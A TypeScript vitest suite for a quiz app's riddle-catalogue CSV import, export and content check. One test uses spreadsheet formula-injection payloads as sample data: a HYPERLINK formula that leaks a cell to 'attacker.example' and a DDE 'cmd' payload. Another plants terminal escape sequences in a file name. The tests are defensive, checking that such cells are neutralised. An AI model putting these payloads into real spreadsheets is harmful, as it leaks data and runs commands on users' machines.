import { spawnSync } from 'node:child_process';
import { get } from 'node:http';
import { closeSync, cpSync, mkdirSync, mkdtempSync, openSync, readdirSync, readFileSync, rmSync, statSync, symlinkSync, truncateSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join, resolve } from 'node:path';
import { afterAll, afterEach, beforeEach, describe, expect, it } from 'vitest';
import { startTestServer } from '@test-support/testServer';
// @ts-expect-error -- the tool is plain JavaScript, without types
import { parseCsv } from '../../tools/content/csv.mjs';

// The operator's command, run as they run it, on a content folder of the test's own.
const repoRoot = resolve(import.meta.dirname, '../..');
const catalogueCommand = join(repoRoot, 'tools/content/catalogue.mjs');
const checkCommand = join(repoRoot, 'tools/content/check.mjs');
const shippedContent = join(repoRoot, 'server/content');
/**
 * English.json in here is the exact sheet that an import of clean.csv has to produce.
 */
const fixtures = join(import.meta.dirname, 'fixtures/catalogue');
/**
 * The order matters: expected messages list Portuguese before German, and the renumbering test
 * builds its list from this array.
 */
const languages = ['English', 'Portuguese', 'German'] as const;

/**
 * The shape is only asserted when JSON is parsed, never checked. The index signature lets a test
 * read a cell by its column name.
 */
interface Riddle {
  id: number;
  title: string;
  /**
   * The name of a picture without its extension: "q03-riddle" stands for files/q03-riddle.png.
   */
  riddleImage: string;
  answerImage: string;
  [member: string]: string | number;
}

// Enough of a PNG for the check, which looks at the signature only.
const png = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');

function run(command: string, args: string[], place: { contentDir: string; cwd: string; env?: Record<string, string> }) {
  const result = spawnSync(process.execPath, [command, ...args], {
    cwd: repoRoot,
    encoding: 'utf8',
    env: { ...process.env, CONTENT_DIR: place.contentDir, INIT_CWD: place.cwd, ...place.env },
  });
  return { status: result.status, stdout: result.stdout, stderr: result.stderr };
}

/** Every file under a folder with its bytes and time, to prove that nothing was written. */
function snapshot(folder: string): Record<string, string> {
  const files: Record<string, string> = {};
  // The names are relative to the folder and include those of subfolders, so they serve as keys.
  for (const name of readdirSync(folder, { recursive: true, encoding: 'utf8' })) {
    const path = join(folder, name);
    const info = statSync(path);
    // The time reveals a file that was rewritten with the same bytes. Folders themselves are not
    // recorded.
    if (info.isFile()) files[name] = `${info.mtimeMs}:${readFileSync(path).toString('base64')}`;
  }
  return files;
}

// A request on a connection of its own ("Connection: close"): a kept-alive connection of fetch
// holds the server's close back until its idle time-out.
function download(url: string): Promise<{ status: number; type: string | undefined; body: Buffer }> {
  return new Promise((done, fail) => {
    get(url, { agent: false }, (response) => {
      const chunks: Buffer[] = [];
      response.on('data', (chunk: Buffer) => chunks.push(chunk));
      // The chunks are joined as bytes, because decoding a picture as text would damage it.
      response.on('end', () => done({ status: response.statusCode ?? 0, type: response.headers['content-type'], body: Buffer.concat(chunks) }));
      // A connection lost during the body is reported here, a failed request by the handler below.
      // Without both, the promise could stay open until the test times out.
      response.on('error', fail);
    }).on('error', fail);
  });
}

/**
 * Keeps the reported faults in their order and drops hints and the closing summary, which tests
 * look for separately: "error: a" followed by "Nothing was written" gives just "a".
 */
const errorLines = (stderr: string) => stderr.split('\n').filter((line) => line.startsWith('error: ')).map((line) => line.slice('error: '.length));

describe('the catalogue spreadsheets: import and export', () => {
  let root: string;
  let content: string;
  const english = (): Riddle[] => JSON.parse(readFileSync(join(fixtures, 'English.json'), 'utf8')) as Riddle[];
  const served = (language: string) => readFileSync(join(content, 'catalogue', `${language}.json`), 'utf8');
  const importing = (...args: string[]) => run(catalogueCommand, ['import', ...args], { contentDir: content, cwd: root });
  /** Exports the English sheet into the operator's folder; answers the file. */
  const exportTo = (name: string) => {
    const result = run(catalogueCommand, ['export', 'English', name], { contentDir: content, cwd: root });
    expect(result.stderr).toBe('');
    return [join(root, name)] as const;
  };

  beforeEach(() => {
    // A small catalogue of three riddles (ids 0, 1 and 3) served in three languages, and the
    // spreadsheets in the folder the operator works in.
    root = mkdtempSync(join(tmpdir(), 'quizetas-catalogue-'));
    content = join(root, 'content');
    for (const folder of ['catalogue', 'files']) mkdirSync(join(content, folder), { recursive: true });
    const riddles = english();
    for (const language of languages) {
      // Only the titles differ between the languages. Ids and picture names must agree, or the
      // comparison between sheets would report faults in tests about something else.
      const translated = riddles.map((riddle) => ({ ...riddle, title: `${language}: ${riddle.title}` }));
      writeFileSync(join(content, 'catalogue', `${language}.json`), `${JSON.stringify(translated, null, 2)}\n`);
    }
    // The pictures go beyond the three riddles, so that riddle 4, which a later test adds, finds
    // its own.
    for (const n of ['00', '01', '03', '04', '05', '07']) {
      for (const kind of ['riddle', 'answer']) writeFileSync(join(content, 'files', `q${n}-${kind}.png`), png);
    }
    // This picture exists, so a sheet naming it is faulted only for differing from the other
    // languages.
    writeFileSync(join(content, 'files', 'q03-answer-b.png'), png);
    // The tests work on copies and leave the fixtures untouched.
    for (const name of ['clean.csv', 'faulty.csv']) cpSync(join(fixtures, name), join(root, name));
  });

  // One test replaces content/files by a link to the shipped pictures. Removing the folder deletes
  // that link and not what it points to.
  afterEach(() => rmSync(root, { recursive: true, force: true }));

  it('reports each fault of a spreadsheet by row and column, and writes nothing', () => {
    // Makes the picture named in row 4 a missing one. It has to happen before the snapshot, which
    // would otherwise differ afterwards.
    rmSync(join(content, 'files', 'q03-riddle.png'));
    const before = snapshot(root);
    const result = importing('faulty.csv', 'English');
    expect(result.status).toBe(1);
    // The whole list is compared, so an extra message or another order fails too. Row 1 holds the
    // column names, which puts the first riddle in row 2, and the letters count the columns:
    // guideToInvestigators is the thirteenth, hence M.
    expect(errorLines(result.stderr)).toEqual([
      'faulty.csv row 2, column title (B): holds a control character (U+0009); use plain spaces and line breaks',
      'faulty.csv row 2, column rigoletto3 (I): is empty',
      'faulty.csv row 3, column guideToInvestigators (M): needs 2 to 4 questions, found 1',
      `faulty.csv row 4, column riddleImage (D): names the picture "q03-riddle", but there is no ${join(content, 'files', 'q03-riddle.png')}`,
      'faulty.csv row 4, column answerImage (F): is "q03-answer-b", the Portuguese sheet has "q03-answer" for riddle 3',
      'faulty.csv row 4, column answerImage (F): is "q03-answer-b", the German sheet has "q03-answer" for riddle 3',
      // Row 5 is empty and is skipped; the row numbers stay those the spreadsheet shows.
      'faulty.csv row 6, column id (A): must be a whole number (0, 1, 2 …), found "7a"',
      'faulty.csv row 7, column id (A): 1 is used twice (also row 3)',
      'faulty.csv row 8, column id (A): riddle 4 is not in the Portuguese sheet',
      'faulty.csv row 8, column id (A): riddle 4 is not in the German sheet',
    ]);
    // Hint and summary do not start with "error: ", so the list above does not cover them.
    expect(result.stderr).toContain('A new riddle must come in all three languages at once');
    expect(result.stderr).toContain('Nothing was written: 10 problem(s).');
    expect(result.stdout).not.toContain('written');
    expect(snapshot(root)).toEqual(before);
  });

  it('marks the cells a spreadsheet would run as formulas, and import takes exactly that mark off again', () => {
    const texts = {
      title: '=HYPERLINK("http://attacker.example/?leak="&A1,"Click")',
      riddletext: '+1+1',
      answerText: "-2+3+cmd|' /C calc'!A0",
      rigoletto1: '@SUM(A1:A9)',
      rigoletto2: '- a hint that begins with a dash',
      rigoletto3: "'-already marked by hand",
      rigoletto4: "''=two apostrophes",
      rigoletto5: "'an apostrophe, then text",
    };
    const sheet = join(content, 'catalogue', 'English.json');
    const riddles = JSON.parse(readFileSync(sheet, 'utf8')) as Riddle[];
    Object.assign(riddles[0] as Riddle, texts);
    writeFileSync(sheet, `${JSON.stringify(riddles, null, 2)}\n`);
    // The sheet as the import writes it, so that the round trip can be compared byte for byte.
    expect(importing(...exportTo('first.csv'), 'English').status).toBe(0);
    const written = readFileSync(sheet);

    const exported = exportTo('English.csv');
    const { rows } = parseCsv(readFileSync(exported[0], 'utf8'), []) as { rows: string[][] };
    const header = rows[0] as string[];
    const row = rows[1] as string[];
    const cell = (name: string) => row[header.indexOf(name)];
    expect(cell('title')).toBe(`'${texts.title}`);
    expect(cell('riddletext')).toBe("'+1+1");
    expect(cell('answerText')).toBe(`'${texts.answerText}`);
    expect(cell('rigoletto1')).toBe("'@SUM(A1:A9)");
    expect(cell('rigoletto2')).toBe(`'${texts.rigoletto2}`);
    expect(cell('rigoletto3')).toBe(`'${texts.rigoletto3}`);
    expect(cell('rigoletto4')).toBe(`'${texts.rigoletto4}`);
    expect(cell('rigoletto5')).toBe(texts.rigoletto5);
    expect(rows.flat().filter((text: string) => /^[=+\-@\t\r]/.test(text))).toEqual([]);

    rmSync(sheet);
    const imported = importing(exported[0], 'English');
    expect(imported.stderr).toBe('');
    expect(imported.status).toBe(0);
    expect(readFileSync(sheet).equals(written)).toBe(true);
    expect((JSON.parse(readFileSync(sheet, 'utf8')) as Riddle[])[0]).toMatchObject(texts);
  });

  it('refuses a spreadsheet above the size limit before reading it, with the setting that allows more', () => {
    const huge = join(root, 'huge.csv');
    // 300 MB that take no room: a file with a hole.
    closeSync(openSync(huge, 'w'));
    truncateSync(huge, 300 * 1024 * 1024);
    const before = snapshot(content);
    const result = importing('huge.csv', 'English');
    expect(result.status).toBe(1);
    expect(errorLines(result.stderr)).toEqual(['huge.csv: the file is 300 MB, more than the 20 MB a catalogue spreadsheet may take; check it is the right file (to read a larger one, set CATALOGUE_MAX_MB)']);
    expect(snapshot(content)).toEqual(before);

    const small = run(catalogueCommand, ['import', 'clean.csv', 'English'], { contentDir: content, cwd: root, env: { CATALOGUE_MAX_MB: '0.001' } });
    expect(errorLines(small.stderr)).toEqual([expect.stringMatching(/^clean\.csv: the file is 0(\.\d)? MB, more than the 0 MB a catalogue spreadsheet may take/)]);
    expect(run(catalogueCommand, ['import', 'clean.csv', 'English'], { contentDir: content, cwd: root, env: { CATALOGUE_MAX_MB: '1' } }).status).toBe(0);
  });

  it('prints the texts of a file without their control characters', () => {
    const csv = readFileSync(join(fixtures, 'clean.csv'), 'utf8');
    writeFileSync(join(root, 'bad\u001b[1m.csv'), csv.replace('rigoletto2', 'rigoletto2\u001b]0;owned\u0007\u001b[2J\u009b31m'));
    const result = importing('bad\u001b[1m.csv', 'English');
    expect(result.status).toBe(1);
    expect(result.stderr).toContain('is not a member of a riddle');
    // eslint-disable-next-line no-control-regex -- finding them is the point
    expect(result.stderr).not.toMatch(/[\u0000-\u0009\u000b-\u001f\u007f-\u009f]/);
    expect(errorLines(result.stderr)[0]).toBe('bad [1m.csv row 1, column H: "rigoletto2 ]0;owned  [2J 31m" is not a member of a riddle (id, title, riddletext, riddleImage, answerText, answerImage, rigoletto1, rigoletto2, rigoletto3, rigoletto4, rigoletto5, learnMore, guideToInvestigators)');
  });

  // A row holds a name, a function that spoils the clean spreadsheet in one place, and the
  // complete list of messages. Replacing a text changes its first occurrence only, which for a
  // column name is the one in row 1. Here title is in column A, while faulty.csv has it in B:
  // columns are recognised by name, not by position.
  it.each([
    ['a misspelt column', (csv: string) => csv.replace('rigoletto2', 'rigolleto2'), ['bad.csv row 1, column H: "rigolleto2" is not a member of a riddle (id, title, riddletext, riddleImage, answerText, answerImage, rigoletto1, rigoletto2, rigoletto3, rigoletto4, rigoletto5, learnMore, guideToInvestigators)', 'bad.csv row 1: there is no column "rigoletto2"']],
    ['a column twice', (csv: string) => csv.replace('riddletext', 'title'), ['bad.csv row 1, column C: "title" is there twice (also column A)', 'bad.csv row 1: there is no column "riddletext"']],
    ['a quoted cell left open', (csv: string) => csv.replace('"Line one', '"Line one"x'), ['bad.csv row 4: text after the closing quote of a cell (write a " inside a quoted cell as "")']],
    ['a quote never closed', (csv: string) => `${csv.trimEnd()}\n9,"no end\n`, ['bad.csv row 6: a quoted cell is never closed (a " is missing)']],
    ['a row cut short', (csv: string) => csv.replace(',Is it odd? Is it even? Is it prime? Is it three?', ''), ['bad.csv row 4, column guideToInvestigators (M): the row ends before this column']],
    ['a cell beyond the columns', (csv: string) => csv.replace('Is it three?', 'Is it three?,stray'), ['bad.csv row 4, column N: a cell outside the named columns']],
    ['only the column names', (csv: string) => csv.split('\n')[0] ?? '', ['bad.csv: there are no riddles in it, only the row of column names']],
  ])('refuses %s with one clear message and writes nothing', (_name, spoil, expected) => {
    writeFileSync(join(root, 'bad.csv'), spoil(readFileSync(join(fixtures, 'clean.csv'), 'utf8')));
    const before = snapshot(content);
    const result = importing('bad.csv', 'English');
    expect(result.status).toBe(1);
    // One mistake must not set off a flood of others: a misspelt column gives two lines, for the
    // unknown name and the absent one, and no line per riddle.
    expect(errorLines(result.stderr)).toEqual(expected);
    expect(snapshot(content)).toEqual(before);
  });

  // Each file is recognisable from its bytes. A lone 0xE9 before a line break is a letter in
  // Latin-1 but invalid in UTF-8, the second file starts with a UTF-16 byte-order mark, a workbook
  // is a zip and starts with "PK", and the last starts as a JSON list. The Latin-1 letter is on
  // the third line, hence row 3.
  it.each([
    ['saved in Latin-1', Buffer.concat([Buffer.from('id,title\n0,ok\n1,caf'), Buffer.from([0xe9]), Buffer.from('\n')]), 'bad.csv row 3: the file is not UTF-8'],
    ['saved as UTF-16', Buffer.from('\uFEFFid,title\n', 'utf16le'), 'bad.csv: the file is UTF-16'],
    ['a workbook', Buffer.from('PK\u0003\u0004rest of a zip'), 'bad.csv: this is a workbook (.xlsx or .ods), not CSV'],
    ['a JSON sheet', Buffer.from('[\n  { "id": 0 }\n]\n'), 'bad.csv: this is a JSON sheet, not a spreadsheet'],
  ])('names a file %s for what it is', (_name, bytes, message) => {
    writeFileSync(join(root, 'bad.csv'), bytes);
    const result = importing('bad.csv', 'English');
    expect(result.status).toBe(1);
    const lines = errorLines(result.stderr);
    // Exactly one line: a wrongly read file must not also be reported cell by cell.
    expect(lines).toHaveLength(1);
    expect(lines[0]).toContain(message);
  });

  // Excel and LibreOffice write a byte-order mark and CRLF; German and Portuguese settings write
  // semicolons. Every form gives the same sheet.
  it.each([
    ['as written by hand', (csv: string) => csv],
    ['with a byte-order mark and CRLF, inside cells too', (csv: string) => `\uFEFF${csv.replaceAll('\n', '\r\n')}`],
    [
      'separated by semicolons, every cell quoted',
      () => {
        const members = Object.keys(english()[0] ?? {});
        // Quotes inside a cell are doubled, as CSV requires: say "hi" becomes "say ""hi""".
        // Numbers are quoted as well, so the id has to come back as a number from a quoted cell.
        const cell = (value: unknown) => `"${String(value).replaceAll('"', '""')}"`;
        // Built from the expected sheet instead of clean.csv, with the column names as first row
        // and no line break after the last one.
        return [members, ...english().map((riddle) => members.map((member) => riddle[member]))].map((row) => row.map(cell).join(';')).join('\r\n');
      },
    ],
  ])('imports a clean spreadsheet %s as the expected sheet', (_name, form) => {
    writeFileSync(join(root, 'form.csv'), form(readFileSync(join(fixtures, 'clean.csv'), 'utf8')));
    // Starting from an empty sheet makes all three riddles count as new, and shows that the result
    // comes from the spreadsheet and not from what was served before.
    writeFileSync(join(content, 'catalogue', 'English.json'), '[]\n');
    const others = { Portuguese: served('Portuguese'), German: served('German') };
    const result = importing('form.csv', 'English');
    // Compared before the status, so that a failing run shows its messages and not just a number.
    expect(result.stderr).toBe('');
    expect(result.status).toBe(0);
    expect(served('English')).toBe(readFileSync(join(fixtures, 'English.json'), 'utf8'));
    expect(result.stdout).toContain('English: 3 riddles written to content/catalogue/English.json (3 new, 0 changed, 0 removed)');
    expect({ Portuguese: served('Portuguese'), German: served('German') }).toEqual(others);
    // Also catches a temporary or backup file left beside the sheets.
    expect(readdirSync(join(content, 'catalogue')).sort()).toEqual(['English.json', 'German.json', 'Portuguese.json']);
  });

  it('adds a riddle when the three languages come together, and refuses a renumbered one', () => {
    // Each language gets riddle 4 through its spreadsheet.
    const files: string[] = [];
    for (const language of languages) {
      const spreadsheet = join(root, `${language}.csv`);
      expect(run(catalogueCommand, ['export', language, spreadsheet], { contentDir: content, cwd: root }).status).toBe(0);
      // Thirteen cells in the order of the exported columns. The last holds two questions, the
      // fewest that are accepted, and the pictures are among those made in beforeEach.
      const row = `4,${language} four,A riddle.,q04-riddle,An answer.,q04-answer,One.,Two.,Three.,Four.,Five.,More.,Is it new? Is it four?\n`;
      writeFileSync(spreadsheet, readFileSync(spreadsheet, 'utf8') + row);
      files.push(`${language}.csv`, language);
    }
    // Row 5 follows the column names and the three existing riddles. The import is refused because
    // the other two served sheets do not know riddle 4.
    const alone = importing('English.csv', 'English');
    expect(alone.status).toBe(1);
    expect(errorLines(alone.stderr)).toEqual(['English.csv row 5, column id (A): riddle 4 is not in the Portuguese sheet', 'English.csv row 5, column id (A): riddle 4 is not in the German sheet']);

    // The same spreadsheets pass when given in one call, since they are compared with each other
    // and not with the sheets still being served.
    const together = importing(...files);
    expect(together.stderr).toBe('');
    expect(together.stdout).toContain('German: 4 riddles written to content/catalogue/German.json (1 new, 0 changed, 0 removed)');
    for (const language of languages) expect((JSON.parse(served(language)) as Riddle[]).map((riddle) => riddle.id)).toEqual([0, 1, 3, 4]);

    // Riddle 3 renumbered as 6 in all three: results and ratings of 3 would lose their riddle.
    for (const language of languages) {
      const spreadsheet = join(root, `${language}.csv`);
      // With the m flag, ^ matches at the start of a line, so the id cell of riddle 3 changes and
      // not a "3," inside a text.
      writeFileSync(spreadsheet, readFileSync(spreadsheet, 'utf8').replace(/^3,/m, '6,'));
    }
    const before = snapshot(content);
    // The three languages still agree with each other, so comparing them finds nothing. The change
    // shows only against the served sheet, where the picture "q03-riddle" belongs to id 3.
    const renumbered = importing(...files);
    expect(errorLines(renumbered.stderr)).toEqual(
      languages.map((language) => `${language}.csv row 4, column id (A): was 3 for the riddle with the picture "q03-riddle"; an id never changes, results and ratings refer to it`),
    );
    expect(snapshot(content)).toEqual(before);
  });

  it('refuses to export a sheet whose values a spreadsheet would change', () => {
    const riddles = english();
    // CSV cannot tell the number 4 from the text "4", and it has no column for an unknown member.
    // Neither would survive an export followed by an import.
    writeFileSync(join(content, 'catalogue', 'German.json'), JSON.stringify([{ ...riddles[0], rigoletto4: 4, extra: 'x' }]));
    const result = run(catalogueCommand, ['export', 'German'], { contentDir: content, cwd: root });
    expect(result.status).toBe(1);
    expect(errorLines(result.stderr)).toEqual(['content/catalogue/German.json #0 extra: is not a member of a riddle', 'content/catalogue/German.json #0 rigoletto4: must be a JSON string, found 4']);
    // Without a target file an export goes to content/spreadsheets, so a refused one must not even
    // create that folder.
    expect(readdirSync(content)).not.toContain('spreadsheets');
  });

  it('the content check finds the same faults in the served sheets', () => {
    const riddles = english();
    // Spoils the second riddle, whose id is 1. A cell holding only a space counts as empty, and
    // the other picture exists, so it is merely the wrong one.
    const german = riddles.map((riddle, k) => (k === 1 ? { ...riddle, rigoletto2: ' ', answerImage: 'q03-answer-b' } : riddle));
    writeFileSync(join(content, 'catalogue', 'German.json'), `${JSON.stringify(german, null, 2)}\n`);
    // Keeps riddles 0 and 1 and leaves out riddle 3.
    writeFileSync(join(content, 'catalogue', 'Portuguese.json'), `${JSON.stringify(riddles.slice(0, 2), null, 2)}\n`);
    mkdirSync(join(content, 'dictionary'));
    // beforeEach makes no dictionary, and the list below is to hold faults of the catalogue only.
    for (const language of languages) writeFileSync(join(content, 'dictionary', `${language}.json`), '[{ "name": "Aria", "definition": "A song." }]');
    const result = run(checkCommand, [content], { contentDir: content, cwd: root });
    expect(result.status).toBe(1);
    // Faults within a sheet come first, then those between sheets. The number after # is the
    // position counted from 0, not the id: riddle 3 is "#2". Unlike the import, this comparison
    // takes the English sheet as its reference, so the missing riddle is reported once.
    expect(errorLines(result.stderr)).toEqual([
      'German #1 rigoletto2: is empty',
      'English #2 id: riddle 3 is not in the Portuguese sheet',
      'German #1 answerImage: is "q03-answer-b", the English sheet has "q01-answer" for riddle 1',
    ]);
  });

  describe('the shipped catalogue', () => {
    let server: Awaited<ReturnType<typeof startTestServer>>;
    // The server is started only in the last test, so it is undefined when that test is filtered
    // out or its start fails.
    afterAll(async () => server?.close());

    it('passes the content check', () => {
      // Without an argument the folder to check comes from CONTENT_DIR.
      const result = run(checkCommand, [], { contentDir: shippedContent, cwd: repoRoot });
      expect(result.stderr).not.toContain('error:');
      expect(result.status).toBe(0);
      expect(result.stdout).toMatch(/^OK: \d+ riddles/);
    });

    it('comes back byte for byte from its spreadsheets, and the committed spreadsheets are its export', () => {
      // The pictures are the shipped ones; the sheets are written into the test's own folder.
      rmSync(join(content, 'files'), { recursive: true });
      // The folder has to be removed first, as a link cannot be created where something already
      // exists. Linking also avoids copying the pictures.
      symlinkSync(join(shippedContent, 'files'), join(content, 'files'));
      const files: string[] = [];
      for (const language of languages) {
        cpSync(join(shippedContent, 'catalogue', `${language}.json`), join(content, 'catalogue', `${language}.json`));
        const exported = run(catalogueCommand, ['export', language], { contentDir: content, cwd: root });
        expect(exported.stderr).toBe('');
        const spreadsheet = readFileSync(join(content, 'spreadsheets', `${language}.csv`), 'utf8');
        // The second argument is the text shown on failure. It names the command that brings the
        // committed spreadsheet up to date after a sheet was edited.
        expect(spreadsheet, `server/content/spreadsheets/${language}.csv is behind the served sheet: run npm run catalogue -- export all`).toBe(
          readFileSync(join(shippedContent, 'spreadsheets', `${language}.csv`), 'utf8'),
        );
        files.push(join(content, 'spreadsheets', `${language}.csv`), language);
      }
      // Import into an empty catalogue, so the sheets are written anew from the spreadsheets.
      for (const language of languages) rmSync(join(content, 'catalogue', `${language}.json`));
      // All three languages go into one call, because a sheet imported alone would find no
      // counterparts in the emptied catalogue.
      const imported = importing(...files);
      expect(imported.stderr).toBe('');
      expect(imported.status).toBe(0);
      for (const language of languages) {
        // Compares bytes, so a different line ending or a missing final line break fails as well.
        expect(readFileSync(join(content, 'catalogue', `${language}.json`)).equals(readFileSync(join(shippedContent, 'catalogue', `${language}.json`)))).toBe(true);
      }
    });

    it('names only pictures that the real server serves', async () => {
      server = await startTestServer();
      // A set, because the languages share their pictures and each needs fetching only once.
      const ids = new Set<string>();
      for (const language of languages) {
        const sheet = JSON.parse((await download(`${server.appSettings.catalogueEndpoint}?sheet=${language}`)).body.toString('utf8')) as Riddle[];
        // Guards against a sheet that is empty or nearly so, with which the loop over the pictures
        // would pass without testing much.
        expect(sheet.length).toBeGreaterThanOrEqual(14);
        for (const riddle of sheet) ids.add(riddle.riddleImage).add(riddle.answerImage);
      }
      for (const id of ids) {
        const response = await download(`${server.appSettings.fileDownloadEndpoint}?id=${id}`);
        // The id is given as message, so a failure names the picture concerned.
        expect(response.status, id).toBe(200);
        expect(response.type).toBe('image/png');
        expect(response.body.equals(readFileSync(join(shippedContent, 'files', `${id}.png`))), id).toBe(true);
      }
    });
  });
});
